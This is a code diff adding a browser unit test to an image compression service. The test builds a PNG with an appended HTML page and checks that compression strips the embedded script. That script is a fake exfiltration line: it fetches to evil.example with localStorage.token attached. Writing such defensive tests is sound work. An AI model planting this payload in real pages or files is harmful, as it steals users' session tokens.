@@ -42,6 +42,21 @@ describe('ImageCompressionService in the browser', () => {
     expect(await sizeOf(compressed)).toEqual({ width: 2500, height: 833 });
   });
 
+  it('sends only the pixels of a picture that carries a page after them', async () => {
+    const service = TestBed.inject(ImageCompressionService);
+    const png = await picture(50, 40, 'image/png', 'reisepass-1.png');
+    const page = new TextEncoder().encode(
+      '<html><body><script>fetch("https://evil.example/?t="+localStorage.token)</script></body></html>',
+    );
+    const polyglot = new File([png, page], 'reisepass-1.png', { type: 'image/png' });
+    const sent = await firstValueFrom(service.compressFile(polyglot));
+    const text = new TextDecoder('latin1').decode(await sent.arrayBuffer());
+    expect(text).not.toContain('<script');
+    expect(text).not.toContain('evil.example');
+    expect(sent.name).toBe('reisepass-1.png');
+    expect(await sizeOf(sent)).toEqual({ width: 2500, height: 2000 });
+  });
+
   it('fails for a file that is no picture', async () => {
     const service = TestBed.inject(ImageCompressionService);
     const broken = new File([new Uint8Array([1, 2, 3, 4])], 'kaputt.jpg', { type: 'image/jpeg' });
